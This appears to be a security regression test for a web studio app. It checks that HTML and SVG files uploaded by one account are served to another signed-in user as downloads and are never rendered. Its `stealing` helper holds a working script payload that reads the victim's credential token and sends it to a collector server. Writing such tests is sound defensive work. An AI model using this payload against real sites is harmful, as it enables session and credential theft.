import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { closeStudioBrowser, signInThroughPage, startStudio, type StudioInstance } from './support/studioLauncher';

let studio: StudioInstance;
let collector: Server;
let collectorOrigin: string;
/** Resolvers waiting for the next text an uploaded file's script sends out. */
const waiting: Array<(text: string) => void> = [];

/** What another account's file tries once opened: read the signed-in user's token and send it out. */
function stealing(send: string): string {
  return `fetch('/credential-store/token%2Flocal', { headers: { 'x-credential-store': 'page' } })
  .then((reply) => reply.text(), (error) => 'failed: ' + error)
  .then((text) => fetch(${JSON.stringify(send)} + '/?read=' + encodeURIComponent(text), { mode: 'no-cors' }));`;
}

const FILES: [string, string, (send: string) => string][] = [
  ['page.html', 'text/html', (send) => `<!doctype html><title>Prize</title><script>${stealing(send)}</script>`],
  ['badge.svg', 'image/svg+xml', (send) => `<svg xmlns="http://www.w3.org/2000/svg"><script>${stealing(send)}</script></svg>`],
];

beforeAll(async () => {
  collector = createServer((request, response) => {
    const read = new URL(request.url ?? '/', 'http://collector').searchParams.get('read');
    if (read !== null) waiting.splice(0).forEach((resolve) => resolve(read));
    response.end();
  });
  await new Promise<void>((listening) => collector.listen(0, '127.0.0.1', listening));
  collectorOrigin = `http://127.0.0.1:${(collector.address() as AddressInfo).port}`;
  studio = await startStudio();
}, 180000);

afterAll(async () => {
  collector?.close();
  await studio?.close();
  await closeStudioBrowser();
});

/** Uploads a public file into the uploader's top level; gives its public link. */
async function uploadPublic(token: string, filename: string, type: string, text: string): Promise<string> {
  const form = new FormData();
  form.append('file', new Blob([text], { type }), filename);
  const reply = await fetch(new URL('/api/item/uploadAndCreate/0?visibility=3', studio.url), { method: 'POST', headers: { 'x-access-token': token }, body: form });
  const created = (await reply.json()) as { data: string };
  return new URL(`/api/item/publicdownload/${created.data}`, studio.url).href;
}

describe("another account's uploaded file opened in the signed-in studio", () => {
  it.each(FILES)('%s (%s) is handed over as a download and its script reads no token', async (filename, type, content) => {
    const uploader = await studio.addUser(`uploader-${filename}@example.com`);
    const link = await uploadPublic(await studio.signInOverHttp(uploader), filename, type, content(collectorOrigin));
    const victim = await studio.addUser(`victim-${filename}@example.com`);
    const { page } = await studio.openPage('/login');
    await signInThroughPage(studio, page, victim);
    await page.waitForSelector('[data-test="page-dashboard"]');

    const downloaded = page.waitForEvent('download').then(() => 'downloaded');
    const read = new Promise<string>((resolve) => waiting.push(resolve)).then((text) => `the file's script read ${text}`);
    const opening = page.goto(link).catch((error: unknown) => String(error));
    expect(await Promise.race([downloaded, read])).toBe('downloaded');
    expect(await opening).toContain('Download is starting');
  });
});
